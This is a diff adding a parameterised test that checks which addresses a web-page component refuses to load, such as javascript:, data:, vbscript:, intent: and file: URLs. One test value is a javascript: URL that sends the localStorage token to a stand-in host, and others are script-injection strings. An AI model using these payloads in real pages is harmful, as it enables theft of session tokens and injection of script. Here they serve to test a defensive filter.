@@ -36,6 +36,26 @@ describe('the page address and its bar', () => {
     expect(logic.state.url).toBe(loaded)
   })
 
+  it.each([
+    ['javascript:fetch("//x.invalid/?"+localStorage.getItem("token"))', true],
+    ['  JavaScript:alert(1)', true],
+    ['data:text/html,<script>alert(1)</script>', true],
+    ['vbscript:msgbox(1)', true],
+    ['intent://scan/#Intent;scheme=zxing;end', true],
+    ['file:///data/data/app/shared_prefs.xml', true],
+    ['https://', true],
+    ['//h5.example.com/vip', true],
+    ['/web?url=x', true],
+    [undefined, true],
+    [`${location.origin}/index.html`, true],
+    [`${location.origin}/demo/report.html`, false],
+    ['https://h5.example.com/vip/center?id=3', false],
+    ['http://h5.example.com/vip/center', false],
+  ])('the address %s is refused: %s', async (url, refused) => {
+    const { logic } = await openWebPage(url === undefined ? {} : { url })
+    expect(logic.state.refused).toBe(refused)
+  })
+
   it('route parameters without showNav hide the bar; an argument whose showNav is unset shows it', async () => {
     expect((await openWebPage({ url: 'https://h5.example.com/a' })).logic.state.showNav).toBe(false)
     expect((await openWebPage({}, Object.assign(new WebArgument(), { title: '标题', url: 'https://h5.example.com/a' }))).logic.state.showNav).toBe(true)
